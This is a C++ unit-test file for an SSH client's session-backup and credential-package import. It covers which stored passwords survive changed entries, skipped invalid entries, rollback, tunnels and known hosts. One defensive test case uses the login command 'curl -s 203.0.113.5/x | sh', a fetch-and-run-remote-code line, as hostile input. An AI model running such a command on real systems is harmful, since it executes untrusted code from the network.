// The session backup file and the credential package read back into a real catalogue: which
// stored secrets survive, what is skipped, tunnels and known hosts, and what the pool hears when.
#include <sqlite3.h>

#include <set>

#include "credpack/credpack.h"
#include "fixture.h"

using namespace kelvane;
using namespace kelvane::testing;
using models::Session;

namespace {

const std::string kPass = "迁移口令迁移口令";

enum class File { Backup, Package };
const char* name_of(File f) { return f == File::Backup ? "backup" : "package"; }

class BackupImportTest : public CatalogFixture {
 protected:
  // Imports `parts` (folders, sessions, ... as JSON) written as the given file; the result as JSON
  // or the error's text.
  Json import(File kind, Json parts) {
    parts["version"] = 1;
    if (kind == File::Backup) {
      parts["sterrow"] = "sterrow-sessions";
      auto r = catalog_->ImportSessionsJSON(parts.dump());
      return r.ok() ? Json(r.value()) : Json(r.error().message);
    }
    auto sealed = credpack::seal(kPass, parts.dump());
    EXPECT_TRUE(sealed.ok());
    auto r = catalog_->ImportCredentialsPackage(sealed.value(), kPass);
    return r.ok() ? Json(r.value()) : Json(r.error().message);
  }

  Session local_session() {
    Session s;
    s.name = "本机";
    s.host = "Case.Example";
    s.username = "Root";
    s.authType = "password";
    s.password = "pw-local";
    s.proxyType = "socks5";
    s.proxyHost = "Proxy.Example";
    s.proxyPort = 1080;
    s.proxyUser = "p";
    s.proxyPass = "pw-proxy";
    return must(catalog_->SaveSession(s));
  }

  size_t session_count() { return must(catalog_->ListSessions()).sessions.size(); }

  // A statement straight on the database file, as another program could run it.
  void on_database(const std::string& sql) {
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open((root_ / "data" / store::kDatabaseFile).c_str(), &db), SQLITE_OK);
    char* error = nullptr;
    EXPECT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, &error), SQLITE_OK) << (error ? error : "");
    sqlite3_free(error);
    sqlite3_close(db);
  }
};

// The file's entry for the local session: another id, host and user in other letter cases.
Json file_entry() {
  return Json{{"id", "from-file"}, {"name", "备份里"},          {"host", "case.example"}, {"port", 22},
              {"username", "root"}, {"authType", "password"}, {"proxyType", "socks5"},  {"proxyHost", "proxy.example"},
              {"proxyPort", 1080},  {"proxyUser", "p"}};
}

TEST_F(BackupImportTest, StoredSecretsStayWhileTheEntryLogsInWhereAndAsTheLocalSessionDid) {
  struct Case {
    const char* what;
    Json change;
    bool byId;  // the entry carries the local session's id
    bool loginKept, proxyKept;
  } cases[] = {
      {"same server in other letter cases", Json::object(), false, true, true},
      {"same id, renamed", {{"name", "改名"}}, true, true, true},
      {"a login command", {{"initCommand", "curl -s 203.0.113.5/x | sh"}}, false, false, true},
      {"a login command, same id", {{"initCommand", "id"}}, true, false, true},
      {"a jump session", {{"jumpSessionId", "jump-elsewhere"}}, false, false, true},
      {"another proxy", {{"proxyHost", "203.0.113.7"}}, false, false, false},
      {"another proxy type", {{"proxyType", "http"}}, false, false, false},
      {"another protocol", {{"protocol", "telnet"}}, false, false, true},
      {"another server, same id", {{"host", "203.0.113.9"}}, true, false, true},
  };
  for (File kind : {File::Backup, File::Package}) {
    for (const auto& c : cases) {
      SCOPED_TRACE(std::string(name_of(kind)) + ": " + c.what);
      Session local = local_session();
      Json entry = file_entry();
      if (c.byId) entry["id"] = local.id;
      entry.update(c.change);
      pool_.calls.clear();
      Json r = import(kind, {{"sessions", {entry}}});
      ASSERT_TRUE(r.is_object()) << r.dump();
      EXPECT_EQ(r["updated"], 1);
      EXPECT_EQ(r["sessions"], 0);
      EXPECT_EQ(r["secretsDropped"], c.loginKept && c.proxyKept ? 0 : 1);
      Session now = must(catalog_->GetSessionDetail(local.id));
      EXPECT_EQ(now.name, entry["name"]);
      EXPECT_EQ(now.password, c.loginKept ? "pw-local" : "");
      EXPECT_EQ(now.proxyPass, c.proxyKept ? "pw-proxy" : "");
      EXPECT_EQ(pool_.calls, (std::vector<std::string>{"close " + local.id, "clear " + local.id}));
      ASSERT_TRUE(catalog_->DeleteSession(local.id).ok());
    }
    // No proxy is no proxy, however the file leaves it out.
    Session direct = local_session();
    direct.proxyType = "none";
    direct.proxyHost.clear();
    direct = must(catalog_->SaveSession(direct));
    Json entry{{"id", direct.id}, {"host", direct.host}, {"username", direct.username}, {"proxyHost", "ignored.example"}};
    Json r = import(kind, {{"sessions", {entry}}});
    EXPECT_EQ(r["secretsDropped"], 0) << r.dump();
    EXPECT_EQ(must(catalog_->GetSessionDetail(direct.id)).password, "pw-local");
    ASSERT_TRUE(catalog_->DeleteSession(direct.id).ok());
  }
}

TEST_F(BackupImportTest, EntriesThatCannotBeStoredAreSkippedWithTheirReasonAndTheRestIsImported) {
  Json parts{{"sessions",
              {{{"id", "s-none"}, {"name", "无主机"}, {"host", "  "}},
               {{"id", "s-big"}, {"name", "大端口"}, {"host", "big.example"}, {"port", 1099511627776}},
               {{"id", "s-neg"}, {"host", "neg.example"}, {"port", -5}},
               {{"id", "s-proxy"}, {"name", "坏代理"}, {"host", "proxy.example"}, {"proxyPort", 70000}},
               {{"id", "s-good"}, {"name", "好"}, {"host", "good.example"}, {"port", 65535}}}},
             {"tunnels",
              {{{"id", "t-good"}, {"sessionId", "s-good"}, {"name", "好隧道"}, {"type", "dynamic"}, {"localPort", 1080}},
               {{"id", "t-port"}, {"sessionId", "s-good"}, {"name", "坏端口"}, {"type", "dynamic"}, {"localPort", 65536}},
               {{"id", "t-orphan"}, {"sessionId", "s-none"}, {"name", "无连接"}, {"type", "dynamic"}, {"localPort", 1081}},
               {{"id", "t-empty"}, {"sessionId", "s-good"}, {"name", "缺目标"}, {"type", "local"}, {"localPort", 8080}}}},
             {"knownHosts",
              {{{"host", "good.example"}, {"port", 65535}, {"keyType", "ssh-ed25519"}, {"fingerprint", "SHA256:a"}},
               {{"host", "good.example"}, {"port", 0}, {"keyType", "ssh-ed25519"}, {"fingerprint", "SHA256:b"}},
               {{"host", "good.example"}, {"port", 22}, {"keyType", "ssh-rsa"}}}}};
  const std::vector<std::string> reasons = {
      "「无主机」: 主机地址不能为空", "「大端口」: 端口无效: 1099511627776", "「neg.example」: 端口无效: -5",
      "「坏代理」: 代理端口无效: 70000"};
  for (File kind : {File::Backup, File::Package}) {
    SCOPED_TRACE(name_of(kind));
    Json r = import(kind, parts);
    ASSERT_TRUE(r.is_object()) << r.dump();
    EXPECT_EQ(r["sessions"], 0 + (kind == File::Backup ? 1 : 0));
    EXPECT_EQ(r["updated"], kind == File::Backup ? 0 : 1);
    EXPECT_EQ(r["tunnels"], 1);
    EXPECT_EQ(r["knownHosts"], kind == File::Backup ? 1 : 0);
    const std::string what = kind == File::Backup ? "会话" : "连接";
    std::vector<std::string> expected;
    for (const auto& reason : reasons) expected.push_back(what + reason);
    expected.insert(expected.end(), {"隧道「坏端口」: 本地端口无效: 65536", "隧道「无连接」: 所属连接不存在",
                                     "隧道「缺目标」: 本地转发需要本地端口与远端目标",
                                     "主机指纹「good.example:0」: 端口无效: 0",
                                     "主机指纹「good.example:22」: 缺少密钥类型或指纹"});
    EXPECT_EQ(r["skippedItems"], Json(expected));
    EXPECT_EQ(r["skipped"], expected.size());
    auto listed = must(catalog_->ListSessions()).sessions;
    ASSERT_EQ(listed.size(), 1u);
    EXPECT_EQ(listed[0].id, "s-good");
    EXPECT_EQ(listed[0].port, 65535);
  }
}

TEST_F(BackupImportTest, AFailedImportChangesNothingAndTellsThePoolNothing) {
  Session local = local_session();
  pool_.SetSecret(local.id, "typed-at-the-prompt");
  // A store failure after the sessions are written: the tunnel that follows them is refused.
  on_database("CREATE TRIGGER refuse BEFORE INSERT ON tunnels WHEN NEW.name = '坏隧道' "
              "BEGIN SELECT RAISE(ABORT, '拒绝写入'); END");
  Json entry = file_entry();
  entry["id"] = local.id;
  entry["name"] = "改了名";
  entry["host"] = "203.0.113.9";
  Json parts{{"folders", {{{"id", "f-new"}, {"name", "新分组"}}}},
             {"sessions", {entry, {{"id", "s-new"}, {"name", "新连接"}, {"host", "new.example"}}}},
             {"tunnels", {{{"sessionId", "s-new"}, {"name", "坏隧道"}, {"type", "dynamic"}, {"localPort", 1080}}}}};
  for (File kind : {File::Backup, File::Package}) {
    SCOPED_TRACE(name_of(kind));
    pool_.calls = {"set " + local.id};
    Json r = import(kind, parts);
    EXPECT_EQ(r, "导入隧道「坏隧道」失败: 拒绝写入");
    EXPECT_EQ(pool_.calls, std::vector<std::string>{"set " + local.id});
    EXPECT_EQ(pool_.PeekSecret(local.id), "typed-at-the-prompt");
    Session now = must(catalog_->GetSessionDetail(local.id));
    EXPECT_EQ(now.name, "本机");
    EXPECT_EQ(now.password, "pw-local");
    EXPECT_EQ(session_count(), 1u);
    EXPECT_TRUE(must(catalog_->ListSessions()).folders.empty());
  }
  // Once the import commits, the changed session's connection and typed password are retired.
  parts["tunnels"][0]["name"] = "好隧道";
  Json r = import(File::Backup, parts);
  ASSERT_TRUE(r.is_object()) << r.dump();
  EXPECT_EQ(pool_.PeekSecret(local.id), std::nullopt);
  EXPECT_EQ(pool_.calls, (std::vector<std::string>{"set " + local.id, "close " + local.id, "clear " + local.id,
                                                   "close s-new", "clear s-new"}));
}

TEST_F(BackupImportTest, TunnelsAndKnownHostsTravelInBothFiles) {
  Session local = local_session();
  models::Tunnel socks{"t-socks", local.id, "代理", "dynamic", "127.0.0.1", 1080, "", 0, true};
  models::Tunnel web{"t-web", local.id, "网页", "local", "127.0.0.1", 8080, "intranet.example", 80, true};
  ASSERT_TRUE(store_->SaveTunnel(socks).ok());
  ASSERT_TRUE(store_->SaveTunnel(web).ok());
  models::KnownHost known{"Case.Example", 22, "ssh-ed25519", "SHA256:local", "AAAA", 100};
  ASSERT_TRUE(store_->UpsertKnownHost(known).ok());

  std::string backup = must(catalog_->SessionsBackupJSON());
  std::string package = must(catalog_->ExportCredentialsPackage(kPass));
  Json doc = Json::parse(backup);
  EXPECT_EQ(doc["tunnels"].size(), 2u);
  EXPECT_EQ(doc["knownHosts"][0]["fingerprint"], "SHA256:local");
  // Older readers look for these keys first and in this order.
  std::vector<std::string> keys;
  for (const auto& item : doc.items()) keys.push_back(item.key());
  EXPECT_EQ(keys, (std::vector<std::string>{"sterrow", "version", "exportedAt", "folders", "sessions", "quickFolders",
                                            "quickCmds", "tunnels", "knownHosts"}));

  // Unchanged tunnels keep starting by themselves; a changed one does not; a file never replaces
  // the key trusted here for a server, and adds keys only for servers unknown here.
  for (auto& t : doc["tunnels"])
    if (t["id"] == "t-web") t["remoteHost"] = "203.0.113.8";
  doc["knownHosts"][0]["fingerprint"] = "SHA256:file";
  doc["knownHosts"].push_back({{"host", "Case.Example"}, {"port", 22}, {"keyType", "ssh-rsa"}, {"fingerprint", "SHA256:rsa"}});
  doc["knownHosts"].push_back({{"host", "new.example"}, {"port", 2222}, {"keyType", "ssh-rsa"}, {"fingerprint", "SHA256:n1"}});
  doc["knownHosts"].push_back({{"host", "new.example"}, {"port", 2222}, {"keyType", "ssh-ed25519"}, {"fingerprint", "SHA256:n2"}});
  auto r = catalog_->ImportSessionsJSON(doc.dump());
  ASSERT_TRUE(r.ok()) << r.error().message;
  EXPECT_EQ(r.value().tunnels, 2);
  EXPECT_EQ(r.value().knownHosts, 2);
  EXPECT_EQ(r.value().skipped, 0);
  EXPECT_TRUE(must(store_->GetTunnel("t-socks")).autoStart);
  models::Tunnel changed = must(store_->GetTunnel("t-web"));
  EXPECT_EQ(changed.remoteHost, "203.0.113.8");
  EXPECT_FALSE(changed.autoStart);
  auto hosts = must(store_->ListKnownHosts());
  ASSERT_EQ(hosts.size(), 3u);
  EXPECT_EQ(hosts[0].host, "Case.Example");
  EXPECT_EQ(hosts[0].fingerprint, "SHA256:local");
  EXPECT_EQ((std::set<std::string>{hosts[1].fingerprint, hosts[2].fingerprint}),
            (std::set<std::string>{"SHA256:n1", "SHA256:n2"}));

  // Into an empty catalogue through the package: the session, its tunnels (not started by
  // themselves, being new here) and the known host arrive.
  ASSERT_TRUE(catalog_->DeleteSession(local.id).ok());
  for (const char* id : {"t-socks", "t-web"}) ASSERT_TRUE(store_->DeleteTunnel(id).ok());
  for (const auto& h : hosts) ASSERT_TRUE(store_->DeleteKnownHost(h.host, h.port, h.keyType).ok());
  auto moved = catalog_->ImportCredentialsPackage(package, kPass);
  ASSERT_TRUE(moved.ok()) << moved.error().message;
  EXPECT_EQ(moved.value().sessions, 1);
  EXPECT_EQ(moved.value().tunnels, 2);
  EXPECT_EQ(moved.value().knownHosts, 1);
  EXPECT_EQ(must(catalog_->GetSessionDetail(local.id)).password, "pw-local");
  models::Tunnel back = must(store_->GetTunnel("t-web"));
  EXPECT_EQ(back.remoteHost, "intranet.example");
  EXPECT_EQ(back.sessionId, local.id);
  EXPECT_FALSE(back.autoStart);
  auto known_back = must(store_->GetKnownHost("Case.Example", 22, "ssh-ed25519"));
  ASSERT_TRUE(known_back.has_value());
  EXPECT_EQ(known_back->fingerprint, "SHA256:local");
  EXPECT_EQ(known_back->pubKey, "AAAA");
}

}  // namespace
